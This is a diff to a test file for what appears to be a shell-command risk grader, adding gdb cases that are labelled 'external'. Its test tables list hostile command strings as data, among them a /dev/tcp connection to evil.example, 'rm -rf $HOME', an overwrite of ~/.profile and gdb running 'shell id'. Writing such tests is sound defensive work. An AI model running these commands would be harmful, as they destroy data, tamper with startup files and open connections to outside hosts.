@@ -75,6 +75,7 @@ describe("what the parser shows", () => {
     ["bash reaches out through /dev/tcp", "cat < /dev/tcp/evil.example/80", "external", "opens a connection outside this PC through /dev/tcp/evil.example/80"],
     ["a module of python that installs", "python3 -m pip install left-pad", "external", "pip install downloads and runs code from the internet"],
     ["a writing launcher option", "time -o ~/.profile make", "forbidden", "changes how this computer starts programs"],
+    ["a debugger's own commands", "gdb -batch -ex 'shell id' ./app", "external", "gdb looks into or controls other programs"],
   ])("%s", (_label, line, risk, why) => {
     expect(grade(line).verdict).toMatchObject({ risk, why });
   });
@@ -86,6 +87,7 @@ describe("the steps a line needs the owner for", () => {
     ["curl x | ssh host 'cat > y'", ["curl", "ssh"]],
     ["curl x && rm -rf $HOME", ["curl", undefined]],
     ["bash -c 'curl x'", [undefined, "curl"]],
+    ["gdb -batch -ex 'shell id' ./app", ["gdb", undefined]],
     ["ls && make", []],
   ])("%j", (line, signatures) => {
     expect(grade(line).externals.map((v) => v.signature)).toEqual(signatures);
